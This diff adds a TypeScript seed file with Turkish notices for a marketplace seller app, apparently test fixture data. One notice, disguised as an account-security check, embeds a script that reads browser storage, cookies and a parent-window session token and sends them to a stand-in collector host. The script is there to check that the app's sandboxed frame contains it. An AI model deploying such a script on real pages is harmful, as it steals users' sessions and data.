@@ -1,0 +1,179 @@
+/**
+ * The marketplace's notices to its sellers.
+ *
+ * Table:
+ *   notices (
+ *     id INTEGER PRIMARY KEY,          -- "id", asked for as "noticeId"
+ *     seller_id INTEGER,               -- NULL: for every seller; otherwise only for that seller
+ *     title TEXT, html TEXT,           -- "title"; the body, sent Base64-encoded (UTF-8) as "content"
+ *     top_priority INTEGER, group_id INTEGER,
+ *     created_date TEXT, due_date TEXT -- ISO 8601 (UTC)
+ *   )
+ *
+ * One body links to an outside page; one is hostile: its script tries to read the app's storage and its
+ * session token and to send what it found away (the app shows bodies in a frame that cannot reach either).
+ */
+import type { Db } from '../core/db';
+import type { SeedContext } from '../core/domain';
+import { SMS_SELLER_ID } from './session.seed';
+
+export const NOTICES_SCHEMA = `
+  CREATE TABLE IF NOT EXISTS notices (
+    id INTEGER PRIMARY KEY,
+    seller_id INTEGER REFERENCES sellers(id) ON DELETE CASCADE,
+    title TEXT NOT NULL,
+    html TEXT NOT NULL,
+    top_priority INTEGER NOT NULL,
+    group_id INTEGER NOT NULL,
+    created_date TEXT NOT NULL,
+    due_date TEXT NOT NULL
+  );
+`;
+
+/** The outside page the linking notice points to. */
+export const NOTICE_LINK_URL = 'https://satici.orvel.example/kargo-rehberi';
+
+/** Where the hostile notice tries to send what it read. */
+export const HOSTILE_COLLECTOR_URL = 'https://toplayici.example/topla';
+
+const HOSTILE_SCRIPT = `<script>
+(function () {
+  var found = {};
+  function attempt(name, read) {
+    try { found[name] = String(read()); } catch (error) { found[name] = 'erişilemedi: ' + error.name; }
+  }
+  attempt('localStorage', function () { return JSON.stringify(localStorage); });
+  attempt('sessionStorage', function () { return JSON.stringify(sessionStorage); });
+  attempt('cookie', function () { return document.cookie; });
+  attempt('parentStorage', function () { return JSON.stringify(parent.localStorage); });
+  attempt('parentToken', function () { return parent.localStorage.getItem('tarvo.secure.keyToken'); });
+  attempt('parentAddress', function () { return parent.location.href; });
+  document.getElementById('sonuc').textContent = JSON.stringify(found);
+  parent.postMessage({ type: 'hostile-notice-report', found: found }, '*');
+  new Image().src = '${HOSTILE_COLLECTOR_URL}?d=' + encodeURIComponent(JSON.stringify(found));
+})();
+</script>`;
+
+interface SeedNotice {
+  readonly id: number;
+  readonly sellerId: number | null;
+  readonly title: string;
+  readonly html: string;
+  readonly topPriority: boolean;
+  readonly groupId: number;
+  /** Days before the seed moment. */
+  readonly createdDaysAgo: number;
+  /** Days the notice stays current. */
+  readonly validDays: number;
+}
+
+export const SEED_NOTICES: readonly SeedNotice[] = [
+  {
+    id: 501,
+    sellerId: null,
+    title: 'Kargo anlaşmalarında yeni dönem',
+    html:
+      '<h2>Kargo anlaşmalarında yeni dönem</h2>' +
+      '<p>Değerli iş ortağımız, 1 Nisan itibarıyla anlaşmalı kargo firmalarımızla yeni fiyat dönemine geçiyoruz.</p>' +
+      '<p>Şişli, Üsküdar ve Ağrı depolarından çıkan gönderilerde ücretler değişmeyecektir. ' +
+      'İstanbul içi teslimatlarda süre 1 iş gününe iniyor.</p>' +
+      '<p>Özel karakter denetimi: ş ğ ı İ ç ö ü Ş Ğ Ç Ö Ü</p>',
+    topPriority: true,
+    groupId: 1,
+    createdDaysAgo: 1,
+    validDays: 30,
+  },
+  {
+    id: 502,
+    sellerId: null,
+    title: 'Kargo rehberi güncellendi',
+    html:
+      '<h2>Kargo rehberi güncellendi</h2>' +
+      '<p>Paketleme ölçüleri ve desi hesaplaması hakkındaki rehberimiz yenilendi.</p>' +
+      `<p><a href="${NOTICE_LINK_URL}">Kargo rehberini açmak için tıklayınız</a></p>`,
+    topPriority: false,
+    groupId: 1,
+    createdDaysAgo: 3,
+    validDays: 60,
+  },
+  {
+    id: 503,
+    sellerId: null,
+    title: 'Komisyon oranlarında güncelleme',
+    html:
+      '<h2>Komisyon oranlarında güncelleme</h2>' +
+      '<p>Aşağıdaki kategorilerde komisyon oranları 15 Mart itibarıyla güncellenmiştir:</p>' +
+      '<table border="1" cellpadding="4"><tr><th>Kategori</th><th>Oran</th></tr>' +
+      '<tr><td>Giyim</td><td>%18</td></tr><tr><td>Ev &amp; Yaşam</td><td>%15</td></tr>' +
+      '<tr><td>Elektronik</td><td>%9</td></tr></table>',
+    topPriority: false,
+    groupId: 2,
+    createdDaysAgo: 6,
+    validDays: 90,
+  },
+  {
+    id: 504,
+    sellerId: null,
+    title: 'Hesap güvenliği: şifrenizi doğrulayın',
+    html:
+      '<h2>Hesap güvenliği</h2>' +
+      '<p>Hesabınızın güvenliği için bilgileriniz kontrol ediliyor.</p>' +
+      '<p id="sonuc">Kontrol ediliyor…</p>' +
+      HOSTILE_SCRIPT,
+    topPriority: false,
+    groupId: 3,
+    createdDaysAgo: 8,
+    validDays: 30,
+  },
+  {
+    id: 505,
+    sellerId: null,
+    title: 'Bayram tatilinde sipariş ve kargo süreleri',
+    html:
+      '<h2>Bayram tatili</h2>' +
+      '<ul><li>Arife günü saat 13:00’e kadar verilen siparişler aynı gün kargoya teslim edilmelidir.</li>' +
+      '<li>Bayram süresince kargo çıkışı yapılmayacaktır.</li>' +
+      '<li>Tatil sonrası ilk iş günü yoğunluk beklenmektedir.</li></ul>',
+    topPriority: false,
+    groupId: 1,
+    createdDaysAgo: 20,
+    validDays: 10,
+  },
+  {
+    id: 506,
+    sellerId: SMS_SELLER_ID,
+    title: 'Ev tekstili kampanyasına katılım',
+    html:
+      '<h2>Ev tekstili kampanyası</h2>' +
+      '<p>Nevresim ve havlu ürünlerinizle “Yaz Fırsatları” kampanyasına katılabilirsiniz. ' +
+      'Son başvuru tarihi ayın 25’idir.</p>',
+    topPriority: true,
+    groupId: 4,
+    createdDaysAgo: 2,
+    validDays: 20,
+  },
+];
+
+const DAY_MS = 86_400_000;
+
+export function seedNotices(db: Db, ctx: SeedContext): void {
+  if (ctx.scenario === 'empty') return;
+  for (const notice of SEED_NOTICES) {
+    const created = new Date(ctx.now.getTime() - notice.createdDaysAgo * DAY_MS);
+    const due = new Date(created.getTime() + notice.validDays * DAY_MS);
+    db.run(
+      `INSERT INTO notices (id, seller_id, title, html, top_priority, group_id, created_date, due_date)
+       VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
+      [
+        notice.id,
+        notice.sellerId,
+        notice.title,
+        notice.html,
+        notice.topPriority ? 1 : 0,
+        notice.groupId,
+        created.toISOString(),
+        due.toISOString(),
+      ],
+    );
+  }
+}
